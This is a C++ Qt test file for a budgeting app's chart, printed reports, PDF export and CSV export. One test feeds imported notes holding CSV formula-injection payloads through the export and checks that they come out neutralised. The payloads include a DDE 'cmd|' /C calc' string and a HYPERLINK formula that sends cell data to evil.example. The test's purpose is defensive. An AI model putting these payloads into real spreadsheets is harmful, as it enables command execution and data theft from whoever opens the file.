// The Overview page's chart and the pages' printed reports, PDF and CSV
// export, driven through the main window over a real budget file.

#include "ModalDriver.h"
#include "TOfxReader.h"
#include "TOverviewChart.h"
#include "TPrompt.h"
#include "TReport.h"
#include "TSearchEdit.h"
#include "TWindowFixture.h"
#include "Tdm.h"
#include "TfmMain.h"

#include <QAction>
#include <QApplication>
#include <QCalendarWidget>
#include <QFile>
#include <QFocusEvent>
#include <QHeaderView>
#include <QRegularExpression>
#include <QScrollBar>
#include <QTabWidget>
#include <QTemporaryDir>
#include <QTest>

namespace {

// Finds the QAction by object name anywhere under the window and triggers it; when no such action
// exists, QVERIFY2 fails the test with the name, and only this helper returns, so the caller goes
// on.
void Trigger(QWidget& window, const QString& actionName)
{
    auto* action = window.findChild<QAction*>(actionName);
    QVERIFY2(action, qPrintable(actionName));
    action->trigger();
}

/// Types `text` into a search box as the user does.
void Search(TSearchEdit* search, const QString& text)
{
    // The FocusIn event is sent by hand so the box's own focus-in handling runs before the text
    // arrives, as it does when a user clicks in it, even if the window is not active.
    search->setFocus();
    QFocusEvent focusIn(QEvent::FocusIn);
    QApplication::sendEvent(search, &focusIn);
    search->setText(text);
}

/// The lines of the CSV file the page's "Export CSV..." writes, without the empty text after the last line end.
QStringList ExportedCsv(QWidget& window, const QString& page)
{
    // The temporary directory and the file in it live until this function returns, so the file is
    // read before they are removed.
    QTemporaryDir dir;
    const QString fileName = dir.filePath(QStringLiteral("grid.csv"));
    // Answers the save dialog that the export command asks for, so no real dialog appears.
    TPrompt::setNextFileName(fileName);
    Trigger(window, QStringLiteral("sbExportCsv") + page);
    QFile file(fileName);
    // When the export wrote no file, the empty list makes a caller's contains() check fail.
    if (!file.open(QIODevice::ReadOnly))
        return {};
    // Lines end in CRLF, so split leaves an empty string after the last one: "a\r\nb\r\n" gives
    // "a", "b" and "", and removeLast leaves the two lines; an empty file gives [""] and then no
    // lines at all.
    QStringList lines = QString::fromUtf8(file.readAll()).split(QStringLiteral("\r\n"));
    lines.removeLast();
    return lines;
}

// The expected series for twelve months with no movement.
QList<double> Zeros(int count)
{
    return QList<double>(count, 0.0);
}

} // namespace

// Each test builds its own window fixture; init() resets TPrompt so scripted file names, answers
// and the recorded prompts never carry over from one test to the next.
class TestReportsPage : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    void initTestCase() { InitWindowTests(); }
    void init() { TPrompt::Reset(); }

    // The fixture shows March 2026, so the chart spans Apr 2025 to Mar 2026: index 11 is March and
    // 10 is February. March's net income is 2000 − 52.5 = 1947.5, and the running total goes from
    // −99 in February to −99 + 1947.5 = 1848.5 in March.
    void overviewShowsTheYearUpToTheShownMonth()
    {
        TWindowFixture f;
        TOverviewChart* chart = f.ui.chOverview;
        // Never drawn while its page is hidden.
        QVERIFY(chart->Labels().isEmpty());

        // Index 3 of the page control is the Overview page; showing it is what draws the chart.
        f.ui.pcMain->setCurrentIndex(3);
        QCOMPARE(chart->Labels(),
                 QStringList({"Apr 2025", "May 2025", "Jun 2025", "Jul 2025", "Aug 2025", "Sep 2025", "Oct 2025",
                              "Nov 2025", "Dec 2025", "Jan 2026", "Feb 2026", "Mar 2026"}));
        QCOMPARE(chart->SeriesTitles(), QStringList({"Income", "Expenses", "Net Income", "Running Total"}));
        QList<double> income = Zeros(12);
        income[11] = 2000;
        QList<double> expenses = Zeros(12);
        expenses[10] = 99;
        expenses[11] = 52.5;
        QList<double> running = Zeros(12);
        running[10] = -99;
        running[11] = 1848.5;
        QCOMPARE(chart->Values("Income"), income);
        QCOMPARE(chart->Values("Expenses"), expenses);
        QCOMPARE(chart->Values("Net Income").constLast(), 1947.5);
        QCOMPARE(chart->Values("Running Total"), running);

        // A change while the page shows redraws it.
        f.budget.AddTransactionRow(QDate(2026, 3, 20), 1, 1000, f.food, QStringLiteral("sofa"));
        // The chart's page is showing, so marking everything stale redraws it at once: March
        // expenses become 52.5 + 1000 = 1052.5.
        f.window->MarkStale(TfmMain::StaleAll, true);
        QCOMPARE(chart->Values("Expenses").constLast(), 1052.5);

        // Another month moves the twelve months.
        f.ui.mcActivityCalendar->setSelectedDate(QDate(2026, 1, 10));
        // With January 2026 selected, the window runs from Feb 2025 to Jan 2026; none of the
        // fixture's amounts fall in those months, so the running total stays zero throughout.
        QCOMPARE(chart->Labels().constFirst(), QStringLiteral("Feb 2025"));
        QCOMPARE(chart->Labels().constLast(), QStringLiteral("Jan 2026"));
        QCOMPARE(chart->Values("Running Total"), Zeros(12));
    }

    // Showing the Overview once and then leaving it gives a chart that was drawn and is now
    // hidden, which is the case under test.
    void overviewCatchesUpWhenShown()
    {
        TWindowFixture f;
        f.ui.pcMain->setCurrentIndex(3);
        f.ui.pcMain->setCurrentIndex(0);
        f.budget.AddTransactionRow(QDate(2026, 3, 25), 2, 500, f.salary, QStringLiteral("bonus"));
        f.window->MarkStale(TfmMain::StaleAll, true);
        // Hidden: still what it showed.
        QCOMPARE(f.ui.chOverview->Values("Income").constLast(), 2000.0);
        // Showing the page again catches up with the change: 2000 + 500 = 2500.
        f.ui.pcMain->setCurrentIndex(3);
        QCOMPARE(f.ui.chOverview->Values("Income").constLast(), 2500.0);
    }

    void periodLines()
    {
        TWindowFixture f;
        // In month mode the period line is just the month and year.
        QCOMPARE(f.window->TransactionsReport().period, QStringLiteral("March, 2026"));
        Search(f.ui.edSearch, QStringLiteral("market"));
        f.ui.mcActivityCalendar->setSelectedDate(QDate(2026, 3, 18));
        // The double click switches the Transactions page to the selected day, and the period then
        // names the day and the search text together.
        f.window->mcActivityCalendarDblClick();
        QVERIFY(f.window->DayMode());
        const TReport transactions = f.window->TransactionsReport();
        QCOMPARE(transactions.period, QStringLiteral("3/18/2026, search for \"market\""));
        QCOMPARE(transactions.rows.size(), 1);

        // The summary adds up the whole month of the Categories page's rows,
        // and says so, whatever the Transactions page shows.
        f.ui.pcMain->setCurrentIndex(2);
        QCOMPARE(f.window->CategorySummaryReport().period, QStringLiteral("March, 2026"));
        // The Categories page has its own search box, and its text narrows the summary to the
        // Salary row.
        Search(f.ui.edSearchCategories, QStringLiteral("sal"));
        const TReport summary = f.window->CategorySummaryReport();
        QCOMPARE(summary.period, QStringLiteral("March, 2026, search for \"sal\""));
        QCOMPARE(summary.rows.size(), 1);
        QCOMPARE(summary.rows.constFirst().constFirst(), QStringLiteral("Salary"));
    }

    void uncategorisedRowsAreNamed_data()
    {
        // Three ways a transaction can lack a category: a zero catid, a NULL one, and a catid that
        // names no category.
        QTest::addColumn<QString>("catid"); // SQL for the transaction's catid
        QTest::newRow("catid 0") << "0";
        QTest::newRow("no catid") << "NULL";
        QTest::newRow("category gone") << "4242";
    }

    void uncategorisedRowsAreNamed()
    {
        QFETCH(QString, catid);
        TWindowFixture f;
        // The row is added under Food and then has its catid overwritten directly in SQL, with tid
        // bound as a parameter.
        const int tid = f.budget.AddTransactionRow(QDate(2026, 3, 9), 1, 7.5, f.food, QStringLiteral("loose"));
        // `catid` is the test's own SQL literal, never the user's text.
        f.budget.module->Connection().dbConnection.Execute(
            QStringLiteral("UPDATE transactions SET catid=%1 WHERE tid=:tid").arg(catid), {{"tid", tid}});
        f.ui.pcMain->setCurrentIndex(2);
        // After the direct SQL change, marking everything stale makes the views read the database
        // again.
        f.window->MarkStale(TfmMain::StaleAll, true);

        // The Categories page: sorted by name, the row comes first, named and typed.
        TDataGrid* grid = f.ui.grCategories;
        grid->SetSort({{QStringLiteral("name"), false}});
        const QAbstractItemModel* model = grid->model();
        const int nameColumn = grid->ColumnOfField(QStringLiteral("name"));
        const int typeColumn = grid->ColumnOfField(QStringLiteral("ctypeid"));
        QCOMPARE(model->index(0, nameColumn).data().toString(), QStringLiteral("(no category)"));
        QCOMPARE(model->index(0, typeColumn).data().toString(), QStringLiteral("None"));

        const TReport summary = f.window->CategorySummaryReport();
        QVERIFY(!summary.rows.isEmpty());
        QCOMPARE(summary.rows.constFirst().mid(0, 2), QStringList({"(no category)", "None"}));
        // The Categories CSV shows the type before the name, while the grid and the report show
        // the name first.
        QVERIFY(ExportedCsv(*f.window, QStringLiteral("Categories"))
                    .contains(QStringLiteral("None,(no category),1,,7.50,,7.50,7.50")));

        f.ui.pcMain->setCurrentIndex(0);
        // Transactions CSV columns are Date, Category, In, Out, Notes, so an outflow leaves In
        // empty.
        QVERIFY(ExportedCsv(*f.window, QStringLiteral("Transactions"))
                    .contains(QStringLiteral("3/9/2026,(no category),,7.50,loose")));
        const TReport transactions = f.window->TransactionsReport();
        QVERIFY(std::any_of(transactions.rows.begin(), transactions.rows.end(), [](const QStringList& row) {
            // Report columns 1 and 2 hold the category and the notes.
            return row.mid(1, 2) == QStringList({"(no category)", "loose"});
        }));
    }

    void exportsLeaveTheGridWhereItWas()
    {
        TWindowFixture f;
        // Twenty-eight more March rows plus the fixture's three give the 31 CSV rows counted
        // below; each note contains a comma, so the CSV must quote it.
        for (int day = 1; day <= 28; ++day)
            f.budget.AddTransactionRow(QDate(2026, 3, day), 1, day, f.food, QStringLiteral("item, %1").arg(day));
        f.window->MarkStale(TfmMain::StaleAll, true);
        TDataGrid* grid = f.ui.grTransactions;
        // A list longer than the grid shows, whatever size the window opened at.
        grid->setFixedHeight(grid->verticalHeader()->defaultSectionSize() * 12);
        // Lets the new height take effect before a row is selected and the grid is scrolled.
        QApplication::processEvents();
        grid->selectRow(5);
        grid->verticalScrollBar()->setValue(3);
        QCOMPARE(grid->verticalScrollBar()->value(), 3);
        // The current record, the selection and the scroll value are noted here and compared after
        // both exports.
        const int current = dm->Transactions().tmTransactions.RecNo();
        const QModelIndexList selected = grid->selectionModel()->selectedRows();
        QTemporaryDir dir;

        const QString pdf = dir.filePath(QStringLiteral("report.pdf"));
        TPrompt::setNextFileName(pdf);
        Trigger(*f.window, QStringLiteral("sbExportPdfTransactions"));
        QFile pdfFile(pdf);
        QVERIFY(pdfFile.open(QIODevice::ReadOnly));
        // A PDF file starts with the "%PDF" header.
        QVERIFY(pdfFile.readAll().startsWith("%PDF"));
        QCOMPARE(TPrompt::FileRequests().constLast().kind, TPrompt::TFileDialogKind::Save);
        QCOMPARE(TPrompt::FileRequests().constLast().defaultExtension, QStringLiteral("pdf"));

        const QString csv = dir.filePath(QStringLiteral("grid.csv"));
        TPrompt::setNextFileName(csv);
        Trigger(*f.window, QStringLiteral("sbExportCsvTransactions"));
        QFile csvFile(csv);
        QVERIFY(csvFile.open(QIODevice::ReadOnly));
        const QStringList lines = QString::fromUtf8(csvFile.readAll()).split(QStringLiteral("\r\n"));
        QCOMPARE(lines.constFirst(), QStringLiteral("Date,Category,In,Out,Notes"));
        QCOMPARE(lines.size(), 31 + 2); // captions, 31 rows, and the empty text after the last line end
        // Day 1's amount is 1.00 in the Out column, and "item, 1" is quoted because it holds a
        // comma.
        QCOMPARE(lines.at(1), QStringLiteral("3/1/2026,Food,,1.00,\"item, 1\""));

        QCOMPARE(dm->Transactions().tmTransactions.RecNo(), current);
        QCOMPARE(grid->selectionModel()->selectedRows(), selected);
        QCOMPARE(grid->verticalScrollBar()->value(), 3);
    }

    void csvWritesImportedFormulasAsText()
    {
        TWindowFixture f;
        // A refund larger than the year's spending makes a negative YTD Net.
        f.budget.AddTransactionRow(QDate(2026, 3, 3), 3, 500, f.food, QStringLiteral("returned"));
        std::vector<std::unique_ptr<TTransaction>> read;
        const TStatementReadResult result =
            ReadStatementFile(QStringLiteral(QP_FIXTURES_DIR "/import/formulas.ofx"), Today,
                              [&read](std::unique_ptr<TTransaction> line) { read.push_back(std::move(line)); });
        QVERIFY2(result.ok(), qPrintable(result.error));
        std::vector<TTransaction*> lines;
        for (const auto& line : read)
            lines.push_back(line.get());
        // The statement's four lines are written as transactions without a category.
        QCOMPARE(dm->Imports().WriteLines(lines).written, 4);
        f.window->MarkStale(TfmMain::StaleAll, true);

        const QStringList transactions = ExportedCsv(*f.window, QStringLiteral("Transactions"));
        // Each note that begins with =, @ or - is written with a leading apostrophe; the third
        // also holds commas and quotes, so the whole cell is quoted and each inner quote doubled.
        QCOMPARE(
            transactions.mid(transactions.size() - 4),
            QStringList(
                {"3/20/2026,(no category),,4.20,'=1+1", "3/21/2026,(no category),,3.00,'@SUM(1+1)*cmd|' /C calc'!A0",
                 "3/22/2026,(no category),25.00,,\"'=HYPERLINK(\"\"http://evil.example/?x=\"\"&A1,\"\"click\"\")\"",
                 "3/23/2026,(no category),,1.00,'-2+3: +cmd"}));

        f.ui.pcMain->setCurrentIndex(2);
        const QStringList categories = ExportedCsv(*f.window, QStringLiteral("Categories"));
        const QStringList food = categories.filter(QRegularExpression(QStringLiteral("^Expense,Food,")));
        QVERIFY2(food.size() == 1, qPrintable(categories.join(QLatin1Char('\n'))));
        // A plain negative amount is still written as a number, with no apostrophe in front of its
        // minus sign.
        QVERIFY2(food.constFirst().endsWith(QStringLiteral(",-348.50")), qPrintable(food.constFirst()));
    }

    void printOpensThePreview_data()
    {
        // Each row gives the page index, the page's print action and the title of the preview it
        // opens.
        QTest::addColumn<int>("page");
        QTest::addColumn<QString>("action");
        QTest::addColumn<QString>("title");
        QTest::newRow("transactions") << 0 << "sbPrintTransactions"
                                      << "Transactions Report";
        QTest::newRow("categories") << 2 << "sbPrintCategories"
                                    << "Monthly Summary by Categories";
    }

    void printOpensThePreview()
    {
        QFETCH(int, page);
        QFETCH(QString, action);
        QFETCH(QString, title);
        TWindowFixture f;
        f.ui.pcMain->setCurrentIndex(page);
        QString shown;
        // The preview runs modally inside trigger(), so the handler is set up first; it records
        // the title and rejects the dialog so that trigger() returns.
        WhenModalNamed(QStringLiteral("fmPrintPreview"), [&shown](QDialog* dialog) {
            shown = dialog->windowTitle();
            dialog->reject();
        });
        Trigger(*f.window, action);
        QCOMPARE(shown, title);
    }

    void withoutDatabaseTheCommandsDoNothing()
    {
        TWindowFixture f;
        // With the database closed, none of the six print and export commands may ask for a file
        // name.
        dm->Connection().CloseDatabase();
        TNoModal none;
        for (const char* name : {"sbPrintTransactions", "sbExportPdfTransactions", "sbExportCsvTransactions",
                                 "sbPrintCategories", "sbExportPdfCategories", "sbExportCsvCategories"})
            Trigger(*f.window, QString::fromLatin1(name));
        QVERIFY(TPrompt::FileRequests().isEmpty());
    }

    void unwritableFileIsReported()
    {
        TWindowFixture f;
        QTemporaryDir dir;
        // The folder does not exist, so the PDF cannot be written there.
        const QString fileName = dir.filePath(QStringLiteral("missing folder/report.pdf"));
        TPrompt::setNextFileName(fileName);
        // The Ok answer dismisses the error message that the failed write shows.
        TPrompt::setNextAnswer(TPrompt::TAnswer::Ok);
        Trigger(*f.window, QStringLiteral("sbExportPdfCategories"));
        QVERIFY2(TPrompt::Shown().constLast().startsWith(QStringLiteral("Could not write ") + fileName),
                 qPrintable(TPrompt::Shown().join('\n')));
        // No file, not even a partial one, is left at that path.
        QVERIFY(!QFile::exists(fileName));
    }
};

// QTEST_MAIN supplies main(), and the moc include is needed because the Q_OBJECT class is declared
// in this .cpp file.
QTEST_MAIN(TestReportsPage)
#include "tst_reportspage.moc"
